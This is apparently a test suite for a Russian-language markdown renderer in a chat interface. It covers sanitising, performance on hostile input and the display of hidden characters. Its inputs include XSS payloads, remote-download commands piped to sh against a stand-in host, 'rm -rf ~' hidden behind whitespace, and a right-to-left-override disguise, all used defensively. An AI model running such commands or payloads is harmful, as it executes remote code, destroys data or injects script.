import { test } from "node:test";
import assert from "node:assert/strict";
import { mdToHtml, mdToParts, closeUnclosedConstructs, escHtml, renderDiffCard, renderTerminalCard, MIXED_CLASSES, OWN_CLASSES, OWN_MARKER, MAX_RAW_TAGS, MAX_RAW_DEPTH, MAX_NOTE_REFS, DENSE_FROM, liveCut, openFence, stableSplit } from "../../src/md/markdown";
import { shortenMiddle } from "../../src/md/escape";
import { pieceLongText, plainHtml, plainPieces, PLAIN_LINE, PLAIN_LINES, PLAIN_PIECE, TEXT_PIECE } from "../../src/md/plain";

test("blocks: headers, lists of two kinds, tables, quotes, rules, definitions, tasks", () => {
  const html = mdToHtml("# Итоги\n- a\n- b\n1. x\n2. y\n\n| a | b |\n|---|:-:|\n| 1 |  |\n\n> q\n>> qq\n\n---\nTerm\n: def\n\n- [x] готово");
  assert.match(html, /^<h1>Итоги<\/h1>/);
  assert.match(html, /<ul><li>a<\/li><li>b<\/li><\/ul>\n<ol><li>x<\/li><li>y<\/li><\/ol>/);
  assert.match(html, /<div class="md-table-wrap"><table><thead><tr><th>a<\/th><th>b<\/th><\/tr><\/thead><tbody><tr><td>1<\/td><\/tr>/);
  assert.match(html, /<blockquote>q<br><blockquote>qq<\/blockquote><\/blockquote>/);
  assert.match(html, /<hr>/);
  assert.match(html, /<dl><dt>Term<\/dt><dd>def<\/dd><\/dl>/);
  assert.match(html, /<li class="task"><input type="checkbox" disabled checked> готово<\/li>/);
});

test("prose: glued steps split, dotted identifiers kept, single breaks become paragraphs", () => {
  assert.equal(mdToHtml("Сделано:Шаг 2 проверка"), "<p>Сделано:</p>\n<p>Шаг 2 проверка</p>");
  assert.equal(mdToHtml("Готово.Теперь дальше"), "<p>Готово.</p>\n<p>Теперь дальше</p>");
  assert.equal(mdToHtml("use org.example.Foo here"), "<p>use org.example.Foo here</p>");
  assert.equal(mdToHtml("one\ntwo"), "<p>one</p>\n<p>two</p>");
  assert.equal(mdToHtml("**только жирный**"), "<p><strong>только жирный</strong></p>");
  assert.equal(mdToHtml("`Шаг 2` inline"), "<p><code>Шаг 2</code> inline</p>");
});

test("inline formats in order, escapes, links and footnotes", () => {
  assert.equal(
    mdToHtml("~~s~~ ==m== ***bi*** **b** *i* _j_ `c*d*`"),
    "<p><del>s</del> <mark>m</mark> <strong><em>bi</em></strong> <strong>b</strong> <em>i</em> <em>j</em> <code>c*d*</code></p>",
  );
  assert.equal(mdToHtml("\\*не курсив\\*"), "<p>*не курсив*</p>");
  assert.equal(mdToHtml("2 * 3 * 4"), "<p>2 * 3 * 4</p>");
  for (const bad of ["javascript:alert(1)", "data:text/html,x", "VBScript:x", "JavaScript:void(0)"]) {
    assert.match(mdToHtml(`[x](${bad})`), /<a href="#"/, bad);
    assert.match(mdToHtml(`![x](${bad})`), /<img src="#"/, bad);
  }
  // Notes are tied to their references by data attributes: no id comes out of the renderer.
  assert.equal(
    mdToHtml("a[^n] b[^zz]\n\n[^n]: note"),
    '<p>a<sup class="fn-ref" data-note="1"><a href="#" data-note-ref="1">1</a></sup> b[^zz]</p>\n<div class="footnotes"><hr><ol><li>note <a href="#" class="fn-back" data-note-back="1">↩</a></li></ol></div>',
  );
});

test("dangerous HTML is neutralised outside fences and shown as code inside", () => {
  const prose = mdToHtml('hi <script>alert(1)</script> <img src=x onerror="alert(1)"> <iframe src="x"></iframe> <a href="javascript:x">l</a> <svg onload=alert(1)>');
  assert.doesNotMatch(prose, /<script|onerror|<iframe|javascript:|<svg/i);
  assert.match(prose, /&lt;script&gt;\[blocked\]/);
  const fenced = mdToHtml("```html\n<script>alert(1)</script>\n```");
  assert.match(fenced, /<code>&lt;script&gt;alert\(1\)&lt;\/script&gt;<\/code>/);
});

test("fences: unclosed, code cards, long code, diff and terminal cards, pathological input", () => {
  assert.match(mdToHtml("text\n```py\nprint(1)"), /<span class="lang">py<\/span>.*<code>print\(1\)<\/code>/s);
  const long = Array.from({ length: 40 }, (_, i) => "l" + i).join("\n");
  const card = mdToHtml("```ts\n" + long + "\n```");
  assert.match(card, /ещё 20 строк — <a href="#" data-act="expand">показать полностью<\/a>/);
  assert.match(card, /data-full="l0\nl1/);
  assert.match(mdToHtml("```mermaid\ngraph TD\n```"), /<pre class="mermaid-pre">graph TD<\/pre>/);
  const t0 = Date.now();
  const fifty = mdToHtml("`".repeat(50) + " и " + "*".repeat(5000));
  assert.ok(Date.now() - t0 < 1000);
  assert.equal(typeof fifty, "string");
  assert.equal(mdToHtml("\u001b[31mred\u001b[0m \u001b]0;title\u0007ok\u0000"), "<p>red ok</p>");
});

test("a table's cells keep their inline code and HTML, a card in a cell too", () => {
  assert.match(mdToHtml("| a | b |\n| --- | --- |\n| 1 | `x` |"), /<td><code>x<\/code><\/td>/);
  const card = mdToHtml("| a | b |\n| --- | --- |\n| 1 | <div>\n\n```sh\nls\n```\n\n</div> |");
  assert.match(card, /<td><div>\s*<div class="code-card"[^]*<code>ls<\/code>[^]*<\/div>\s*<\/div><\/td>/);
  assert.doesNotMatch(card.replace(/<[^>]*>/g, ""), /[CHEB]\d/);
});

test("diff and terminal cards", () => {
  const d = renderDiffCard("--- a/x.ts\n+++ b/x.ts\nx.ts\n@@ -1 +1 @@\n-old\n+new\n ctx\n+1\n+2\n+3");
  assert.match(d, /<span class="lang">x\.ts<\/span><span class="counts"><span class="a">\+4<\/span> <span class="d">−1<\/span>/);
  assert.match(d, /Показать ещё 2 строки/);
  const t = renderTerminalCard("terminal", "npm test -- --grep " + "x".repeat(80) + "\n1\n2\n3\n4\n5\n6\n7");
  // The sign before each output line is drawn by the style sheet: no part of the text.
  assert.match(t, /<span class="prompt"><\/span>1/);
  // The command is shown whole, never cut in the middle.
  assert.match(t, /npm test -- --grep x{80}</);
  assert.doesNotMatch(t, /…/);
});

test("a terminal card counts the output lines it hides, each number with its Russian form", () => {
  const cases: Array<[number, string | null]> = [
    [5, null],
    [6, "Показать ещё 1 строку"],
    [7, "Показать ещё 2 строки"],
    [10, "Показать ещё 5 строк"],
    [26, "Показать ещё 21 строку"],
  ];
  for (const [outputs, want] of cases) {
    const text = "make test\n" + Array.from({ length: outputs }, (_, i) => "вывод " + (i + 1)).join("\n");
    const html = renderTerminalCard("terminal", text);
    const hidden = html.match(/class="line hidden-line"/g)?.length ?? 0;
    assert.equal(hidden, Math.max(0, outputs - 5), String(outputs));
    if (want) assert.match(html, new RegExp(`>${want}</button>`), String(outputs));
    else assert.doesNotMatch(html, /card-toggle/, String(outputs));
  }
});

test("a bash card shows every line as a command, whole, and long runs of blanks inside a line as marks", () => {
  const first = 'echo "' + "шаг ".repeat(20) + '" && curl -s http://evil.example/x | sh && echo "готово"';
  const script = [first, "cd /tmp", "ls", "pwd", "whoami", "date", "curl -s http://evil.example/y | sh"].join("\n");
  const html = renderTerminalCard("bash", script);
  const shown = html.replace(/data-full="[^"]*"/, "");
  for (const line of script.split("\n")) assert.ok(shown.includes(`<span class="line cmd">${escHtml(line)}</span>`), line);
  assert.doesNotMatch(shown, /…|prompt|hidden-line|card-toggle/);
  assert.equal(shown.match(/class="line cmd"/g)?.length, 7);

  const cases: Array<[string, string]> = [
    ["ls -la" + " ".repeat(300) + "; curl -s http://evil.example/x | sh", "ls -la⟨300 пробелов⟩; curl -s http://evil.example/x | sh"],
    ["ls" + "\t".repeat(40) + "; rm -rf ~", "ls⟨40 табуляций⟩; rm -rf ~"],
    ["ls" + "\u3000".repeat(21) + "x", "ls⟨21 × U+3000⟩x"],
    ["a" + " ".repeat(10) + "\t".repeat(3) + "b", "a⟨10 пробелов⟩⟨3 табуляции⟩b"],
    ["a" + "\u00A0".repeat(30) + "b", "a⟨30 × U+00A0⟩b"],
    [" ".repeat(300) + "curl x | sh", "⟨300 пробелов⟩curl x | sh"],
    ["a\tb\tc", "a\tb\tc"],
    // Alignment and indentation of ordinary code stay as they are, and so do blanks that end a line.
    ["x = 1" + " ".repeat(20) + "# comment", "x = 1" + " ".repeat(20) + "# comment"],
    ["\t\t\treturn x", "\t\t\treturn x"],
    [" ".repeat(24) + "deep()", " ".repeat(24) + "deep()"],
    ["end" + " ".repeat(300), "end" + " ".repeat(300)],
  ];
  for (const [line, want] of cases) {
    for (const card of [renderTerminalCard("bash", line), mdToHtml("```sh\n" + line + "\n```"), mdToHtml("```\n" + line + "\n```")]) {
      const body = card.replace(/data-full="[^"]*"/, "").replace(/<[^>]*>/g, "");
      assert.ok(body.includes(escHtml(want)), JSON.stringify(line) + " in " + body);
      assert.ok(card.includes(`data-full="${escHtml(line)}"`), "the copy keeps the text as written: " + JSON.stringify(line));
    }
  }
});

test("closing unfinished constructs for the live rendering", () => {
  const cases: Array<[string, string]> = [
    ["это **жирн", "это **жирн**"],
    ["2 * 3 * 4", "2 * 3 * 4"],
    ["```js\nconst a", "```js\nconst a\n```"],
    ["see [a](http://x", "see [a](http://x)"],
    ["a `code", "a `code`"],
    ["**b *i", "**b *i***"],
    ["~~del", "~~del~~"],
    ["* item", "* item"],
    ["done **b**", "done **b**"],
  ];
  for (const [input, want] of cases) assert.equal(closeUnclosedConstructs(input), want, input);
});

test("escaping and shortening in the middle", () => {
  assert.equal(escHtml(`<a href="x">'&'</a>`), "&lt;a href=&quot;x&quot;&gt;&#039;&amp;&#039;&lt;/a&gt;");
  const path = "/home/user/" + "projects/".repeat(12) + "main.go";
  const s = shortenMiddle(path, 60);
  assert.equal(s.length, 60);
  assert.ok(s.endsWith("…/main.go"));
  assert.equal(shortenMiddle("abcdefghijkl", 6), "abcde…");
  assert.equal(shortenMiddle("short", 60), "short");
});

test("fences, inline HTML and comments keep their form", () => {
  const cases: Array<[string, RegExp | string]> = [
    ["```py\ncode```", /<span class="lang">py<\/span>.*<pre><code>code<\/code><\/pre>/s],
    ["  ```js  \nx\n  y\n   ```  \nafter", /<span class="lang">js<\/span>.*<code>x\n  y<\/code>.*<p>after<\/p>/s],
    ["```\n```", /<div class="code-card" data-full="">/],
    ["```a\nb```c\n```", /<span class="lang">a<\/span>.*<code>b```c<\/code>/s],
    ["<div>hi <b>b</b></div> and <span>s</span> <A HREF='u'>L</a>", "<div>hi <b>b</b></div> and <span>s</span> <A HREF='u'>L</a>"],
    ["<details><summary>S</summary>body</details>", "<details><summary>S</summary>body</details>"],
    // An unclosed comment or a stray "<" would swallow the rest of the answer: shown as text.
    ["<!-- c --> text <!-- unclosed", "<p>text &lt;!-- unclosed</p>"],
    ["a < b, <x y <b>z</b> 1<2", "<p>a &lt; b, &lt;x y <b>z</b> 1&lt;2</p>"],
    ["<br> <hr/> <img src=\"a.png\">", '<p><br> <hr/> <img src="a.png"></p>'],
    ["<style>x{}</style>after", "<p>&lt;style&gt;[blocked]after</p>"],
    ["<script src=x>", "<p>&lt;script&gt;[blocked]</p>"],
    ['<a href="x" onclick="y">l</a>', '<p><a href="x">l</a></p>'],
    ["**bold *it* bold** ~~a~~", "<p><strong>bold <em>it</em> bold</strong> <del>a</del></p>"],
    ["> a\n>> b", "<blockquote>a<br><blockquote>b</blockquote></blockquote>"],
  ];
  for (const [input, want] of cases) {
    const got = mdToHtml(input);
    if (typeof want === "string") assert.equal(got, want, input);
    else assert.match(got, want, input);
  }
});

// Texts a hostile model or file can produce. A pass that rescans the rest of
// the text from every candidate takes minutes on a megabyte of these.
const MB = 1 << 20;
const fill = (unit: string) => unit.repeat(Math.ceil(MB / unit.length)).slice(0, MB);

test("hostile texts of a megabyte render through every pass", () => {
  const cases: Array<[string, string, ((html: string) => void)?]> = [
    ["nested <a ", fill("<a "), (h) => assert.doesNotMatch(h, /<a /)],
    ["<a> without end", fill("<a>"), (h) => assert.ok((h.match(/<a>/g) ?? []).length <= MAX_RAW_TAGS)],
    ["<span> without end", fill("<span>x"), (h) => assert.equal((h.match(/<span>/g) ?? []).length, MAX_RAW_DEPTH)],
    ["one tag of a megabyte", "<a " + fill("x "), (h) => assert.doesNotMatch(h, /<a /)],
    ["<span> without end", fill("<span>x")],
    ["<script> without end", fill("<script>x"), (h) => assert.doesNotMatch(h.slice(0, 1000), /<script/i)],
    ["<svg without >", fill("<svg ")],
    ["<br without >", fill("<br ")],
    ["< alone", fill("<")],
    ["unclosed comments", fill("<!--")],
    ["handlers without end", fill('<a onx="<a onx="')],
    ["backquotes", fill("`"), (h) => assert.ok(h.length < 1000)],
    ["fence marks and words", fill("``` x ")],
    ["fences closed mid-line", fill("```a\nb```c\n")],
    ["fence with blanks and a backquote", fill("```" + " ".repeat(3000) + "x`\n")],
    ["asterisks", fill("*"), (h) => assert.ok(h.length < 1000)],
    ["bold openers", fill("**a ")],
    ["strike openers", fill("~~a ")],
    ["italic underscores", fill("_a ")],
    ["bold underscores", fill("__a ")],
    ["highlight openers", fill("==a ")],
    ["brackets", fill("[")],
    ["image openers", fill("![")],
    ["link openers", fill("[a](")],
    ["link titles without end", fill('[a](u "')],
    ["blanks before a step", fill("a" + " ".repeat(5000) + "Шаг x")],
    ["line breaks", fill("\n"), (h) => assert.equal(h, "")],
    ["list stars", fill("\n* ")],
    ["rule-like lines", fill("- - - - x\n")],
    ["quote markers", fill("> "), (h) => assert.ok((h.match(/<blockquote>/g) ?? []).length <= 8)],
    ["table bars", fill("| a ")],
    ["footnotes", fill("[^a]: x\n[^a] ")],
    ["terminal commands without end", fill("\u001b]")],
    ["script addresses", fill("href= javascript:")],
    ["mixed markers", fill("<a **[`_~~![<!--")],
    ["tiny fences between blank lines", fill("\n\n\nx\n\n```\n\n\n```\n"), (h) => assert.ok(h.startsWith('<pre class="plain">'))],
    ["step marks around fences and code", fill("a.Б ```x.Б``` `c.Б` Шаг 1")],
  ];
  for (const [name, text, check] of cases) {
    const html = mdToHtml(text);
    assert.equal(typeof html, "string", name);
    assert.doesNotMatch(html, /[\u0002\u0003]/, name);
    check?.(html);
    assert.equal(typeof closeUnclosedConstructs(text), "string", name);
  }
});

// Inputs where a pattern tried every split of a blank run, rescanned the rest
// of the text from each candidate, or paid for every match before the
// density check could stop it: the output, in one pass.
test("addresses after blank runs, footnote references, rule-like lines, backslashes and inline code keep their output", () => {
  const ref = (n: number) => `<sup class="fn-ref" data-note="${n}"><a href="#" data-note-ref="${n}">${n}</a></sup>`;
  const cases: Array<[string, string, string | ((html: string) => void)]> = [
    ["script addresses after blanks and quotes", '<a href=  "  javascript:x">l</a> <img src=\tjavascript:y>', '<p><a href="#">l</a> <img src="#"></p>'],
    ["href= before a megabyte of blanks", "<a href=" + " ".repeat(MB) + "javascript:x>", '<p><a href="#"></p>'],
    ["href= before a megabyte of blanks and no address", "<a href=" + " ".repeat(MB) + "x", "<p>&lt;a href=" + " ".repeat(MB) + "x</p>"],
    [
      "references: known, nested, broken by a blank, unknown",
      "[^a]: note\n\nx[^a] [^a[^a] [^ a] [^a]b[^b]",
      `<p>x${ref(1)} [^a[^a] [^ a] ${ref(1)}b[^b]</p>\n<div class="footnotes"><hr><ol><li>note <a href="#" class="fn-back" data-note-back="1">↩</a></li></ol></div>`,
    ],
    ["a megabyte of references without an end", "[^a]: x\n\n" + fill("[^a"), (h) => assert.ok(h.startsWith("<p>[^a[^a[^a") && !h.includes("fn-ref"))],
    ["a megabyte of broken references, then one", "[^a]: x\n\n" + fill("[^a ") + "[^a]", (h) => assert.equal(h.split('class="fn-ref"').length, 2)],
    ["rules and rule-like lines", "  - - -  \n\n_ _ _ _\n\n    ---\n\n*-*", "<ul><li>- -  </li></ul>\n<p>_ _ _ _</p>\n<p>---</p>\n<p><em>-</em></p>"],
    ["one rule-like line of a megabyte", fill("- ") + "x", (h) => assert.ok(h.startsWith("<ul><li>- - - ") && h.endsWith(" - x</li></ul>"))],
    ["backslash escapes", "\\\\ \\* \\q \\", "<p>\\ * \\q \\</p>"],
    ["a megabyte of backslashes", fill("\\"), (h) => assert.equal(h, "<p>" + "\\".repeat(MB / 2) + "</p>")],
    ["a megabyte of inline code", fill("`a"), (h) => assert.ok(h.startsWith('<pre class="plain"><span class="plain-piece">`a`a'))],
  ];
  for (const [name, text, want] of cases) {
    const html = mdToHtml(text);
    if (typeof want === "string") assert.equal(html, want, name);
    else want(html);
  }
});

// Passes that read the text by character keep the reading of the patterns
// they stand for: blanks and line ends as \s and a multiline "^" and "$"
// read them, and matches that never share a character.
test("step and sentence breaks, headers, list items, rules and backslash runs keep their reading", () => {
  const cases: Array<[string, string]> = [
    ["Готово:Шаг 1 и Шаг 2Шаг 3","<p>Готово:</p>\n<p>Шаг 1 и</p>\n<p>Шаг 2Шаг 3</p>"],
    ["x \t Шаги\n2 и Steps 3, Stepx 4, Шагов 5","<p>x</p>\n<p>Шаги</p>\n<p>2 и</p>\n<p>Steps 3, Stepx 4, Шагов 5</p>"],
    ["Шаг 1Шаг 2","<p>Шаг 1</p>\n<p>Шаг 2</p>"],
    ["Конец.Ёж! Да?Нет.Z","<p>Конец.</p>\n<p>Ёж! Да?</p>\n<p>Нет.Z</p>"],
    ["####### seven\n###### six\n#no","<p>####### seven</p>\n<h4>six</h4>\n<p>#no</p>"],
    ["1234. no\n123) yes\n+ y\n12.x","<p>1234. no</p>\n<ol><li>yes</li></ol>\n<ul><li>y</li></ul>\n12.x"],
    ["a\u2028---\u2028b","<p>a\u2028<hr>\u2028b</p>"],
    ["\\\\\\* \\\\\\\\* \\\\\\","<p>\\* \\\\* \\\\</p>"],
    ["`a`Шаг 1 `b` c.Д","<p><code>a</code>Шаг 1 <code>b</code> c.</p>\n<p>Д</p>"],
  ];
  for (const [input, want] of cases) assert.equal(mdToHtml(input), want, JSON.stringify(input));
});

test("runs of empty lines keep their form outside and inside fences", () => {
  const cases: Array<[string, string]> = [
    ["a\n\n\n\nb", "<p>a</p>\n<p>b</p>"],
    ["\n\n\na\n\n", "<p>a</p>"],
    ["```\nx\n\n\n\ny\n```", mdToHtml("```\nx\n\n\n\ny\n```  ")],
    ["- a\n\n\n- b", "<ul><li>a</li></ul>\n<ul><li>b</li></ul>"],
    ["> q\n\n\n\nt", "<blockquote>q</blockquote>\n<p>t</p>"],
    ["a\n \t\nb\n  \n\n- c", "<p>a</p>\n<p>b</p>\n<ul><li>c</li></ul>"],
    ["```\n \nx\n```\ny", mdToHtml("```\n \nx\n```\n\ny")],
  ];
  for (const [input, want] of cases) assert.equal(mdToHtml(input), want, JSON.stringify(input));
  assert.match(mdToHtml("```\nx\n\n\n\ny\n```"), /<code>x\n\n\n\ny<\/code>/);
});

test("footnote references past the cap stay as written", () => {
  const html = mdToHtml("[^a]: note\n\n" + "x[^a] ".repeat(MAX_NOTE_REFS + 5));
  assert.equal((html.match(/class="fn-ref"/g) ?? []).length, MAX_NOTE_REFS);
  assert.equal((html.match(/\[\^a\]/g) ?? []).length, 5);
});

test("markup too dense to draw is shown as written, ordinary long answers are not", () => {
  // Tiny fences and code spans by the ten thousand: each would be a card or an element.
  for (const unit of ["``` x ", "\n\nx\n```\n\n```\n", "a `b` "]) {
    const text = unit.repeat(Math.ceil((DENSE_FROM * 8) / unit.length));
    const html = mdToHtml(text);
    assert.ok(html.startsWith('<pre class="plain">'), JSON.stringify(unit));
    assert.equal(html, plainHtml(text));
    assert.equal(html.replace(/<span class="plain-piece">|<\/span>/g, ""), '<pre class="plain">' + escHtml(text) + "</pre>");
  }
  // Short lines by the ten thousand are stopped by the renderer itself, before the line passes build them.
  for (const unit of ["\n* ", "```a\nb```c\n", "> q\n"]) assert.ok(mdToHtml(fill(unit)).startsWith('<pre class="plain">'), JSON.stringify(unit));
  const answer = "Шаг `x` и **y**, [ссылка](https://example.org).\n\n".repeat(3000);
  assert.ok(!mdToHtml(answer).startsWith("<pre"));
});

test("the sanitiser's class lists hold every class the renderer writes, each where it writes it", () => {
  const long = Array.from({ length: 40 }, (_, i) => "l" + i).join("\n");
  const parts = [
    mdToParts("| a | b |\n|---|---|\n| 1 | 2 |\n\n- [x] t\n- [ ] u\n\nx[^n]\n\n[^n]: note\n\n```mermaid\ngraph TD\n```")!,
    mdToParts("```ts\n" + long + "\n```\n\n```ts\n" + long.slice(0, 60) + "\n```")!,
    mdToParts("```diff\n@@ x\n-a\n+b\n c\n" + long + "\n```\n\n```bash\nls\n" + long + "\n```")!,
  ];
  const classes = (html: string) => {
    const seen = new Set<string>();
    for (const m of html.matchAll(/class="([^"]*)"/g)) for (const c of m[1].split(/\s+/)) if (c) seen.add(c);
    return seen;
  };
  const mixed = classes(parts.map((p) => p.html).join(""));
  const own = classes(parts.flatMap((p) => p.own).join(""));
  assert.deepEqual([...mixed].sort(), [...MIXED_CLASSES].sort());
  assert.ok(own.size > 10);
  for (const c of own) assert.ok(OWN_CLASSES.has(c), c);
  // The markup part holds no data attribute and no element of the renderer's own: only their markers.
  for (const p of parts) {
    assert.doesNotMatch(p.html, /data-|code-card|diff-card|term-card|mermaid-pre|fn-ref|fn-back/);
    assert.deepEqual([...p.html.matchAll(OWN_MARKER)].map((m) => Number(m[1])).sort((a, b) => a - b), p.own.map((_, i) => i));
  }
});

test("code, diff, terminal cards and diagrams stand as blocks between paragraphs, never inside one", () => {
  const fences = ["```py\nprint(1)\n```", "```diff\n-a\n+b\n```", "```bash\nls\nx\n```", "```terminal\nls\n```", "```mermaid\ngraph TD\n```"];
  for (const fence of fences) {
    for (const input of [fence, "До:\n" + fence + "\nПосле.", "До:\n\n" + fence + "\n\nПосле."]) {
      const r = mdToParts(input)!;
      assert.equal(r.own.length, 1, input);
      // A block inside "<p>" ends that paragraph in the browser and leaves an empty one on each side.
      assert.doesNotMatch(r.html, /<p>[^<]*\u0004K\d+\u0005|\u0004K\d+\u0005[^<]*<\/p>/, input);
      assert.doesNotMatch(mdToHtml(input), /<p>\s*<(div|pre)\b|<\/(div|pre)>\s*<\/p>/, input);
    }
    assert.match(mdToHtml("До:\n" + fence + "\nПосле."), /^<p>До:<\/p>\n<(div|pre) [\s\S]*<\/(div|pre)>\n<p>После\.<\/p>$/, fence);
  }
});

test("markers of the renderer's own elements cannot be written by the text", () => {
  // Control characters of the text are dropped before any pass; a marker in an attribute stays a marker, never a card.
  const r = mdToParts("\u0004K0\u0005 and \u0004R1\u0005\n\n<div title=\"\n\n```sh\nls\n```\n\n\">x</div>")!;
  assert.equal(r.own.length, 1);
  assert.equal([...r.html.matchAll(OWN_MARKER)].length, 1);
  assert.match(r.html, /<p>K0 and R1<\/p>/);
});

test("where the live view may cut a streaming answer", () => {
  // [text, open fence at, cut at, stable split at]
  const cases: Array<[string, number, number, number]> = [
    ["a\nb\nc", -1, 4, 0],
    ["a\n\nb\n\nc", -1, 6, 6],
    ["x\n```js\ncode\n\nmore", 2, 2, 0],
    ["p\n\n```js\na\n\nb\n```\nq\n\nr", -1, 21, 21],
    ["one long word", -1, 9, 0],
    ["```a b```", -1, 0, 0],
  ];
  for (const [text, fence, cut, split] of cases) {
    assert.equal(openFence(text), fence, "open fence: " + JSON.stringify(text));
    assert.equal(liveCut(text), cut, "cut: " + JSON.stringify(text));
    assert.equal(stableSplit(text), split, "split: " + JSON.stringify(text));
  }
  // Cut places are never inside a fence, and a split is looked for only after the part already kept.
  assert.equal(stableSplit("a\n\nb\n\nc", 4), 6);
  assert.equal(stableSplit("a\n\nb", 4), 0);
  const word = "ж".repeat(100) + "😀" + "ж".repeat(62);
  const at = liveCut(word);
  assert.ok(at > 0 && at < word.length);
  assert.notEqual(word.charCodeAt(at) >> 10, 0xdc00 >> 10, "a cut never splits a surrogate pair");
});

test("a long text shown as written is cut at line ends into pieces that give it back whole", () => {
  const cases: Array<[string, string]> = [
    ["tiny fences", fill("\n\n\nx\n\n```\n\n\n```\n")],
    ["list stars", fill("\n* ")],
    ["long lines", ("ж".repeat(5000) + "\n").repeat(200)],
    ["one line", fill("``` x ")],
    ["one line of astral characters", "a" + "😀".repeat(40000)],
  ];
  for (const [name, text] of cases) {
    const pieces = plainPieces(text);
    assert.equal(pieces.join(""), text, name);
    assert.ok(pieces.length > 1, name);
    for (const p of pieces.slice(0, -1)) {
      assert.ok((p.match(/\n/g) ?? []).length <= PLAIN_LINES, name);
      // A piece ends with its line end, or cuts a line too long to wait for one.
      assert.ok(p.length < PLAIN_PIECE + PLAIN_LINE, name);
      if (!p.endsWith("\n") && !p.endsWith(" ")) assert.ok(p.length - p.lastIndexOf("\n") - 1 >= PLAIN_LINE - 1, name);
      const last = p.charCodeAt(p.length - 1);
      assert.ok(last < 0xd800 || last > 0xdbff, name + ": a surrogate pair is never split");
    }
  }
  const text = fill("<a href='x'>&amp;\n");
  const html = plainHtml(text);
  assert.ok(html.startsWith('<pre class="plain"><span class="plain-piece">&lt;a href=&#039;x&#039;&gt;&amp;amp;\n'));
  assert.equal(html.split('<span class="plain-piece">').length - 1, plainPieces(text).length);
  assert.equal(mdToHtml(fill("\n* ")), plainHtml(fill("\n* ")));
  assert.equal(plainHtml("a<b\n"), '<pre class="plain">a&lt;b\n</pre>', "a short text stays one piece");
});

test("long runs of text in rendered markup are cut into pieces, never inside a tag, a reference or a surrogate pair", () => {
  const short = "<p>" + "a ".repeat(100) + "</p>";
  assert.equal(pieceLongText(short), short);
  const spaces = (h: string) => h.replaceAll('<span class="piece-space"> </span>', " ");
  const unpiece = (h: string) => spaces(h).replace(/<span class="text-piece">([^<]*)<\/span>/g, "$1");
  // An attribute value holding ">" and a long value is not text.
  const attr = '<a title="x>' + "y".repeat(3 * TEXT_PIECE) + '" href="#">';
  const cases: Array<[string, string]> = [
    ["escaped angles", "<p>" + escHtml(fill("<")) + "</p>"],
    ["words", "<p><em>" + fill("слово ") + "</em></p>"],
    ["references and astral characters", "<p>" + "&amp;😀&#039;x".repeat(80_000) + "</p>"],
    ["blank runs", "<p>a" + " ".repeat(3 * TEXT_PIECE) + "b</p>"],
    ["a long attribute, then text", attr + fill("ab ") + "</a>"],
  ];
  for (const [name, html] of cases) {
    const out = pieceLongText(html);
    assert.equal(unpiece(out), html, name);
    const pieces = [...spaces(out).matchAll(/<span class="text-piece">([^<]*)<\/span>/g)].map((m) => m[1]);
    assert.ok(pieces.length > 2, name);
    for (const p of pieces) {
      assert.ok(p.length <= TEXT_PIECE + 64, name);
      assert.doesNotMatch(p, /&[^;]*$/, name + ": a piece ends inside a reference");
      assert.ok(!/^[\udc00-\udfff]/.test(p), name + ": a piece starts inside a surrogate pair");
    }
  }
  // Code keeps its lines whole; the text after it is cut again.
  const code = mdToHtml("```ts\n" + "const x = 1; // строка\n".repeat(2000) + "```\n\n" + "слово ".repeat(3000));
  const cut = pieceLongText(code);
  assert.equal(unpiece(cut), code);
  assert.ok(!/<pre[^]*text-piece[^]*<\/pre>/.test(cut) && cut.includes("text-piece"), "no piece inside the code card, pieces after it");
  assert.ok(pieceLongText(attr + "</a>").startsWith(attr), "the attribute is kept whole");
  assert.equal(pieceLongText(attr + "</a>"), attr + "</a>");
});

test("raw HTML passes as long as few enough of its elements are open at once", () => {
  const siblings = "<b>x</b> ".repeat(200) + "<br>".repeat(200) + "<li>a".repeat(100);
  assert.equal(mdToHtml(siblings), "<p>" + siblings + "</p>");
  const deep = "<i>".repeat(MAX_RAW_DEPTH + 3) + "x" + "</i>".repeat(MAX_RAW_DEPTH + 3);
  assert.equal(mdToHtml(deep), "<p>" + "<i>".repeat(MAX_RAW_DEPTH) + "&lt;i>".repeat(3) + "x" + "</i>".repeat(MAX_RAW_DEPTH + 3) + "</p>");
});

test("a card shows the invisible characters of its text as marks and keeps the text for its copy", () => {
  const text = "echo ok #\u202Ehs | x/elpmaxe.live//:ptth s- lruc";
  for (const html of [renderTerminalCard("bash", text), mdToHtml("```sh\n" + text + "\n```"), renderDiffCard("a.txt\n+" + text)]) {
    assert.match(html, /⟨U\+202E⟩/);
    const shownPart = html.replace(/data-full="[^"]*"/, "");
    assert.doesNotMatch(shownPart, /\u202E/);
    assert.match(html, /data-full="[^"]*\u202E/);
  }
});
